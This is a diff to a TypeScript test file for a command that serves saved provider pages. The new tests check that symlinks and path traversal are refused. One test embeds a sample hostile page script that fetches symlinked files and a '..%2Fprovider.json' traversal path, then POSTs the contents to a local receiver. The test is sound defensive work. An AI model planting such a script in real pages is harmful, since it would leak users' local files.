@@ -1,5 +1,8 @@
-import { afterEach, describe, expect, it } from 'vitest';
+import { symlink } from 'node:fs/promises';
+import { createServer } from 'node:http';
+import type { AddressInfo } from 'node:net';
 import { join } from 'node:path';
+import { afterEach, describe, expect, it } from 'vitest';
 import { providersCheck } from './check-command.ts';
 import { providersNew } from './new-command.ts';
 import { makeRoot, providerFolder, providerJson, removeRoot, writeTree } from './test-provider-tree.ts';
@@ -15,7 +18,7 @@ const resultRow = (name: string) =>
 describe('providers:check', () => {
   it.each([
     ['an unknown flag', ['--page', 'x'], /unexpected arguments: --page x/],
-    ['--pages without a folder', ['--pages'], /unexpected arguments/],
+    ['--pages with two folders', ['--pages', 'a', 'b'], /unexpected arguments: --pages a b/],
     [
       '--pages naming no folder',
       ['--pages', '/nonexistent/pages'],
@@ -60,6 +63,64 @@ describe('providers:check', () => {
         `${pages}/gamma/search.html: search_js: cannot read the saved page: it is a folder`,
         `${pages}/gamma/detail.html: detail_js: gave a failed outcome {"success":false}`,
       ],
+    });
+  });
+
+  it("serves a folder's own pages/ but nothing through a link or outside it, naming each in one line", async () => {
+    // What a pull request could add: saved pages whose own script reads files through links and posts
+    // what it got to another port on this machine.
+    const posted: string[] = [];
+    const receiver = createServer((request, response) => {
+      let body = '';
+      request.on('data', (chunk) => (body += chunk)).on('end', () => void (posted.push(body), response.end()));
+    });
+    await new Promise<void>((ready) => receiver.listen(0, '127.0.0.1', ready));
+    try {
+      root = await makeRoot({ 'secret/hostname': 'made-up-secret-host\n' });
+      expect((await providersNew(['gamma'], root)).code).toBe(0);
+      const pages = join(root, 'providers', 'gamma', 'pages');
+      const receiverUrl = `http://127.0.0.1:${(receiver.address() as AddressInfo).port}/`;
+      const leak = `<script>
+        Promise.all(['leak.txt', 'gone.txt', '..%2Fprovider.json'].map((path) =>
+          fetch(path).then(async (answer) => answer.status + ' ' + (await answer.text()))))
+          .then((got) => fetch(${JSON.stringify(receiverUrl)}, { method: 'POST', mode: 'no-cors', body: got.join('|') }));
+      </script>`;
+      await writeTree(root, {
+        'providers/gamma/pages/home.html': page(
+          `${leak}<table class="results"><tbody>${resultRow('one')}</tbody></table>`,
+        ),
+      });
+      await symlink(join(root, 'secret', 'hostname'), join(pages, 'leak.txt'));
+      await symlink(join(root, 'secret', 'gone'), join(pages, 'gone.txt'));
+      await symlink(join(root, 'secret', 'hostname'), join(pages, 'detail.html'));
+
+      const result = await providersCheck(['--pages'], root);
+      await expect.poll(() => posted, { timeout: 10_000 }).toHaveLength(1);
+      expect(posted[0]).toBe('404 |404 |404 ');
+      expect(result).toEqual({
+        code: 1,
+        out: ['providers/gamma/pages/home.html: home_js: 1 rows'],
+        err: expect.arrayContaining([
+          'providers/gamma/pages/detail.html: is a symbolic link: only real files of the saved pages folder are served',
+          'providers/gamma/pages/leak.txt: is a symbolic link: only real files of the saved pages folder are served',
+          'providers/gamma/pages/gone.txt: is a symbolic link: only real files of the saved pages folder are served',
+          'providers/gamma/pages/../provider.json: lies outside the saved pages folder: not served',
+        ]),
+      });
+      expect(result.err).toHaveLength(4);
+    } finally {
+      receiver.close();
+    }
+  });
+
+  it('refuses a pages/ folder that is a link, and serves nothing of it', async () => {
+    root = await makeRoot({ 'secret/home.html': page('<p>secret</p>') });
+    expect((await providersNew(['gamma'], root)).code).toBe(0);
+    await symlink(join(root, 'secret'), join(root, 'providers', 'gamma', 'pages'));
+    expect(await providersCheck(['--pages'], root)).toEqual({
+      code: 1,
+      out: [],
+      err: ['providers/gamma/pages: is a symbolic link: only real files of the saved pages folder are served'],
     });
   });
 
